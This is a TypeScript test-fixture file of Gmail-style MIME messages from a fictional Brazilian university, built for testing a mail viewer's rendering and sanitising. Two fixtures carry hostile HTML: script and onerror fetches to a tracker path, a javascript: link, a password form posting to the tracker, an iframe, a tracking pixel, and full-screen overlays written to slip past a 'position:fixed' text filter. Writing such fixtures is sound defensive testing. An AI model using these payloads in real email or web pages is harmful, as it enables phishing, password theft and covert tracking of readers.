/**
 * Mail the university sends, in the shapes Gmail stores it: each fixture is a MIME tree that
 * the stand-in turns into a `format=full` resource. Bodies are kept as their decoded bytes in
 * the part's own charset (Gmail does not transcode) and sent base64url.
 */
export interface MailPart {
  mimeType: string;
  /** The label the part names; bytes are UTF-8 for UTF-8 (or none), else Latin-1. */
  charset?: string;
  filename?: string;
  /** Decoded text of a leaf; absent for containers and attachments. */
  text?: string;
  /** An attachment's size, when the part is one. */
  attachmentSize?: number;
  parts?: MailPart[];
  /** Raw `data` to send as it is (a damaged body). */
  rawData?: string;
  /** Send the base64url without its padding. */
  unpadded?: boolean;
  /** The part's Content-ID (what a `cid:` address of the HTML names), without the angle brackets. */
  contentId?: string;
  /** The part's Content-Disposition, when it has one ("inline", "attachment"). */
  disposition?: 'inline' | 'attachment';
  /** The bytes of a binary part (an image), Base64. */
  base64?: string;
  /** Gmail sends a large body apart: an `attachmentId` instead of `data`. */
  sentApart?: boolean;
  /** Extra parameters of the Content-Type (`; report-type=delivery-status`). */
  typeParams?: string;
}

export interface MailFixture {
  subject: string;
  from: string;
  /** Every "To" header, in order (some mail has two). */
  to: string[];
  date: string;
  /** The extract's source text; the stand-in collapses and escapes it as Gmail does. */
  plain: string;
  /** Headers sent after Subject/From/To, as they stand (a repeated one). */
  extraHeaders?: Array<[string, string]>;
  /** Subject, From and To sent with lower-case names, as some senders write them. */
  lowerCaseNames?: boolean;
  /** Absent: a message with no payload at all. */
  body?: MailPart;
}

export const PHRASE = 'Zazadoz ur Irodudezoze 1.0';
export const SENDER = 'Zazadoz ur Irodudezoze <comunicacao@vora.edu.br>';
/** The host the hostile message's pixel and stylesheet point at; tests watch that nothing reaches it. */
export const TRACKER_PATH = '/__tracker';

/** A small picture (a green square), for the inline images. */
export const PICTURE_PNG = 'iVBORw0KGgoAAAANSUhEUgAAABAAAAAQCAIAAACQkWg2AAAAFklEQVR4nGOQ7ooiCTGMahjVMHw1AABS6v8BfC4PEAAAAABJRU5ErkJggg==';
/** The host a newsletter's remote pictures are on (https: they load once the reader asks). */
export const NEWSLETTER_IMAGE = 'https://imagens.vora.edu.br/boletim/capa.png';

const REMATRICULA_HTML = `<div dir="ltr"><p>Prezada comunidade,</p><p>O período de rematrícula vai até <b>13/03</b>.</p><p>${PHRASE}</p></div>\r\n`;

export function mailFixtures(origin: string): Record<string, MailFixture> {
  const tracker = `${origin}${TRACKER_PATH}`;
  return {
    rematricula: {
      subject: 'Rematrícula 2026/1',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Mon, 9 Mar 2026 10:15:00 -0300',
      plain: `Prezada comunidade, O período de rematrícula vai até 13/03. ${PHRASE}`,
      body: {
        mimeType: 'multipart/alternative',
        parts: [
          { mimeType: 'text/plain', charset: 'UTF-8', text: `Prezada comunidade,\r\n\r\nO período de rematrícula vai até 13/03.\r\n\r\n${PHRASE}\r\n` },
          { mimeType: 'text/html', charset: 'UTF-8', text: REMATRICULA_HTML },
        ],
      },
    },
    plainText: {
      subject: 'Bem-vindo às mensagens oficiais',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Mon, 2 Mar 2026 08:00:00 -0300',
      plain: `As mensagens oficiais da universidade chegam aqui. ${PHRASE}`,
      body: {
        mimeType: 'text/plain',
        charset: 'UTF-8',
        text: `Olá!\r\n\r\nAs mensagens oficiais da universidade chegam aqui: avisos da reitoria, prazos e eventos.\r\nToque em uma mensagem para lê-la.\r\n\r\n${PHRASE}\r\n`,
      },
    },
    singleHtml: {
      subject: 'Semana Universitária',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Tue, 10 Mar 2026 09:00:00 -0300',
      plain: `A Semana Universitária começa na segunda-feira, com palestras em todos os campi. ${PHRASE}`,
      body: {
        mimeType: 'text/html',
        charset: 'UTF-8',
        unpadded: true,
        text: `<h2>Semana Universitária</h2><p>Começa na <i>segunda-feira</i>, com palestras em todos os campi.</p><p>${PHRASE}</p>`,
      },
    },
    withAttachment: {
      subject: 'Edital de monitoria',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Wed, 11 Mar 2026 14:30:00 -0300',
      plain: `Segue o edital de monitoria do semestre. ${PHRASE}`,
      body: {
        mimeType: 'multipart/mixed',
        parts: [
          {
            mimeType: 'multipart/alternative',
            parts: [
              { mimeType: 'text/plain', charset: 'UTF-8', text: `Segue o edital de monitoria do semestre.\r\n${PHRASE}\r\n` },
              { mimeType: 'text/html', charset: 'UTF-8', text: `<p>Segue o <b>edital de monitoria</b> do semestre.</p><p>${PHRASE}</p>` },
            ],
          },
          { mimeType: 'application/pdf', filename: 'edital.pdf', attachmentSize: 48211 },
        ],
      },
    },
    latin1: {
      subject: 'Aviso da Biblioteca',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Thu, 12 Mar 2026 08:00:00 -0300',
      plain: `A biblioteca funcionará em horário reduzido na próxima semana. ${PHRASE}`,
      body: { mimeType: 'text/html', charset: 'ISO-8859-1', text: `<p>A biblioteca funcionará em horário reduzido na próxima semana.</p><p>${PHRASE}</p>` },
    },
    twoTo: {
      subject: 'Reunião do colegiado',
      from: SENDER,
      to: ['"Souza, Ana" <ana.souza@vora.edu.br>, bruno.lima@vora.edu.br', 'segunda@vora.edu.br'],
      date: 'Fri, 13 Mar 2026 16:45:00 -0300',
      plain: `Convocamos os membros do colegiado para a reunião de sexta-feira. ${PHRASE}`,
      body: { mimeType: 'text/html', charset: 'UTF-8', text: `<p>Convocamos os membros do colegiado para a reunião de sexta-feira.</p><p>${PHRASE}</p>` },
    },
    hostile: {
      subject: 'Atualize seu cadastro',
      from: 'Suporte <suporte@vora-cadastro.test>',
      to: ['ana.souza@vora.edu.br'],
      date: 'Sat, 14 Mar 2026 03:12:00 -0300',
      plain: `Clique para atualizar seu cadastro. ${PHRASE}`,
      body: {
        mimeType: 'text/html',
        charset: 'UTF-8',
        text: [
          `<style>@import url("${tracker}/style.css"); body{background:url("${tracker}/bg.png")} .x{color:#c00}</style>`,
          `<meta http-equiv="refresh" content="0;url=${tracker}/refresh">`,
          `<base href="${tracker}/">`,
          `<h1 class="x">Atualize seu cadastro</h1>`,
          `<p>Olá! <b>Clique abaixo</b> para <a href="${origin}/atendimento">atualizar</a>.</p>`,
          `<script>try{parent.document.title='PWNED'}catch(e){};window.__mailScriptRan=1;fetch("${tracker}/script")</script>`,
          `<svg><script>fetch("${tracker}/svg")</script></svg>`,
          `<img src="x" onerror="fetch('${tracker}/onerror')">`,
          `<a href="javascript:fetch('${tracker}/js')">Ganhe um prêmio</a>`,
          `<form action="${tracker}/form" method="post"><input name="senha" type="password"><button>Enviar</button></form>`,
          `<iframe src="${tracker}/frame"></iframe>`,
          `<img src="${tracker}/pixel.gif" width="1" height="1" alt="">`,
          `<div style="position:fixed;inset:0;background:rgba(255,0,0,.1)">sobreposição</div>`,
          `<p>${PHRASE}</p>`,
        ].join('\n'),
      },
    },
    badBase64: {
      subject: 'Mensagem corrompida',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Sun, 15 Mar 2026 11:00:00 -0300',
      plain: `Esta mensagem chegou com o corpo danificado. ${PHRASE}`,
      body: { mimeType: 'text/html', charset: 'UTF-8', rawData: 'PGRpdj4*%%%not-base64' },
    },
    // The layouts real mail comes in, each with the text a mail client shows.
    layered: {
      subject: 'Calendário acadêmico 2026',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Tue, 17 Mar 2026 09:30:00 -0300',
      plain: `O calendário acadêmico de 2026 foi publicado. ${PHRASE}`,
      body: {
        mimeType: 'multipart/mixed',
        parts: [
          {
            mimeType: 'multipart/related',
            parts: [
              {
                mimeType: 'multipart/alternative',
                parts: [
                  { mimeType: 'text/plain', text: `O calendário acadêmico de 2026 foi publicado.\r\n${PHRASE}\r\n` },
                  {
                    mimeType: 'text/html',
                    text: `<p><img src="cid:brasao@vora.edu.br" alt="Brasão da VORA" width="48" height="48"></p><p>O <b>calendário acadêmico de 2026</b> foi publicado.</p><p>${PHRASE}</p>`,
                  },
                ],
              },
              { mimeType: 'image/png', filename: 'brasao.png', disposition: 'inline', contentId: 'brasao@vora.edu.br', base64: PICTURE_PNG },
            ],
          },
          {
            mimeType: 'multipart/alternative',
            parts: [
              { mimeType: 'text/plain', text: 'Você recebe esta mensagem por fazer parte da comunidade VORA.\r\n' },
              { mimeType: 'text/html', text: '<p style="font-size:12px;color:#667">Você recebe esta mensagem por fazer parte da comunidade VORA.</p>' },
            ],
          },
        ],
      },
    },
    mms: {
      subject: 'MMS de +55 61 99999-0000',
      from: 'Operadora MMS <mms@operadora.example>',
      to: ['ana.souza@vora.edu.br'],
      date: 'Tue, 17 Mar 2026 10:05:00 -0300',
      plain: `A aula de hoje foi remarcada para as 16h. ${PHRASE}`,
      body: {
        mimeType: 'multipart/mixed',
        parts: [
          { mimeType: 'text/plain', filename: 'text_0.txt', disposition: 'inline', text: `A aula de hoje foi remarcada para as 16h. ${PHRASE}` },
          { mimeType: 'image/png', filename: 'foto_0.png', disposition: 'inline', base64: PICTURE_PNG },
          { mimeType: 'text/html', text: '<p>Esta é uma mensagem multimídia enviada pela sua operadora.</p>' },
        ],
      },
    },
    deliveryReport: {
      subject: 'Delivery Status Notification (Failure)',
      from: 'Mail Delivery Subsystem <mailer-daemon@googlemail.com>',
      to: ['ana.souza@vora.edu.br'],
      date: 'Tue, 17 Mar 2026 11:00:00 -0300',
      plain: `Sua mensagem não foi entregue a fulano@vora.edu.br. ${PHRASE}`,
      body: {
        mimeType: 'multipart/report',
        typeParams: '; report-type=delivery-status',
        parts: [
          { mimeType: 'text/plain', text: `Sua mensagem não foi entregue a fulano@vora.edu.br porque o endereço não existe.\r\n${PHRASE}\r\n` },
          {
            mimeType: 'message/delivery-status',
            text: 'Reporting-MTA: dns; googlemail.com\r\n\r\nFinal-Recipient: rfc822; fulano@vora.edu.br\r\nAction: failed\r\nStatus: 5.1.1\r\n',
          },
          {
            mimeType: 'message/rfc822',
            parts: [
              {
                mimeType: 'multipart/alternative',
                parts: [
                  { mimeType: 'text/plain', text: 'Mensagem original' },
                  { mimeType: 'text/html', text: '<p>Mensagem original</p>' },
                ],
              },
            ],
          },
        ],
      },
    },
    emptyLastHtml: {
      subject: 'Horário da secretaria',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Tue, 17 Mar 2026 12:00:00 -0300',
      plain: `A secretaria atende das 8h às 18h. ${PHRASE}`,
      body: {
        mimeType: 'multipart/mixed',
        parts: [
          { mimeType: 'text/plain', text: `A secretaria atende das 8h às 18h.\r\n${PHRASE}\r\n` },
          { mimeType: 'text/html', text: '' },
        ],
      },
    },
    twoPlain: {
      subject: 'Duas versões',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Tue, 17 Mar 2026 13:00:00 -0300',
      plain: `Versão revisada do aviso. ${PHRASE}`,
      body: {
        mimeType: 'multipart/alternative',
        parts: [
          { mimeType: 'text/plain', text: 'Versão antiga do aviso.' },
          { mimeType: 'text/plain', text: `Versão revisada do aviso.\r\n${PHRASE}\r\n` },
        ],
      },
    },
    // Headers as careless senders write them: lower-case names, a Subject twice (the first counts).
    lowerCaseHeaders: {
      subject: 'Inscrições abertas',
      from: 'Pró-Reitoria de Extensão <extensao@vora.edu.br>',
      to: ['ana.souza@vora.edu.br'],
      lowerCaseNames: true,
      extraHeaders: [['Subject', 'Assunto repetido']],
      date: 'Tue, 17 Mar 2026 14:00:00 -0300',
      plain: `As inscrições para os cursos de extensão estão abertas. ${PHRASE}`,
      body: { mimeType: 'text/html', text: `<p>As inscrições para os cursos de extensão estão abertas.</p><p>${PHRASE}</p>` },
    },
    unknownCharset: {
      subject: 'Aviso com codificação desconhecida',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Tue, 17 Mar 2026 15:00:00 -0300',
      plain: `Reunião na sala 12. ${PHRASE}`,
      body: { mimeType: 'text/html', charset: 'x-vora-desconhecida', text: `<p>Reunião na sala 12.</p><p>${PHRASE}</p>` },
    },
    bigBody: {
      subject: 'Relatório anual',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Tue, 17 Mar 2026 16:00:00 -0300',
      plain: `Relatório anual de atividades. ${PHRASE}`,
      body: {
        mimeType: 'multipart/alternative',
        parts: [
          { mimeType: 'text/plain', text: `Relatório anual de atividades.\r\n${PHRASE}\r\n` },
          {
            mimeType: 'text/html',
            sentApart: true,
            text: `<h2>Relatório anual de atividades</h2>${'<p>Seção do relatório com os números do ano.</p>'.repeat(400)}<p>${PHRASE}</p>`,
          },
        ],
      },
    },
    onlyAttachments: {
      subject: 'Documentos da matrícula',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Tue, 17 Mar 2026 17:00:00 -0300',
      plain: `${PHRASE}`,
      body: {
        mimeType: 'multipart/mixed',
        parts: [
          { mimeType: 'application/pdf', filename: 'comprovante.pdf', attachmentSize: 20480 },
          { mimeType: 'image/png', filename: 'carteirinha.png', disposition: 'attachment', base64: PICTURE_PNG },
        ],
      },
    },
    newsletter: {
      subject: 'Boletim VORA — março',
      from: 'Boletim VORA <boletim@vora.edu.br>',
      to: ['ana.souza@vora.edu.br'],
      date: 'Wed, 18 Mar 2026 08:00:00 -0300',
      plain: `Boletim de março: obras da biblioteca, calendário e eventos. ${PHRASE}`,
      body: {
        mimeType: 'multipart/related',
        parts: [
          {
            mimeType: 'text/html',
            text: [
              '<!doctype html><html><head><style>.titulo{color:rgb(0, 110, 70);font-size:22px;border-bottom:3px solid rgb(0, 110, 70)} .cartao{background:rgb(240, 246, 255);padding:8px}</style></head><body>',
              '<h1 class="titulo">Boletim de março</h1>',
              `<p><img src="${NEWSLETTER_IMAGE}" alt="Capa do boletim" width="300" height="120"></p>`,
              `<p><img src="http://imagens.vora.edu.br/boletim/antiga.png" alt="Imagem sem https" width="60" height="60"></p>`,
              '<p><img src="cid:brasao@vora.edu.br" alt="Brasão" width="48" height="48"></p>',
              '<div class="cartao"><p>As obras da biblioteca terminam em abril.</p></div>',
              `<p>${PHRASE}</p></body></html>`,
            ].join('\n'),
          },
          { mimeType: 'image/png', filename: 'brasao.png', disposition: 'inline', contentId: 'brasao@vora.edu.br', base64: PICTURE_PNG },
        ],
      },
    },
    // Overlays that a text match on "position:fixed" let through: an escape, a comment, absolute.
    overlays: {
      subject: 'Confirme seus dados',
      from: 'Suporte <suporte@vora-cadastro.test>',
      to: ['ana.souza@vora.edu.br'],
      date: 'Wed, 18 Mar 2026 03:00:00 -0300',
      plain: `Confirme seus dados no portal. ${PHRASE}`,
      body: {
        mimeType: 'text/html',
        text: [
          `<style>.capa{position:\\66ixed;top:0;left:0;width:100vw;height:100vh;z-index:9}</style>`,
          `<p>Confirme seus dados no <a id="real" href="${origin}/atendimento">portal oficial</a>.</p>`,
          `<a href="${tracker}/escaped"><span class="capa"></span></a>`,
          `<a href="${tracker}/comment"><span style="position:/**/fixed;top:0;left:0;width:100vw;height:100vh;z-index:9"></span></a>`,
          `<a href="${tracker}/absolute"><span style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:9"></span></a>`,
          `<p>${PHRASE}</p>`,
        ].join('\n'),
      },
    },
    noPayload: {
      subject: 'Sem conteúdo',
      from: SENDER,
      to: ['ana.souza@vora.edu.br'],
      date: 'Mon, 16 Mar 2026 07:00:00 -0300',
      plain: `Sem conteúdo. ${PHRASE}`,
    },
  };
}
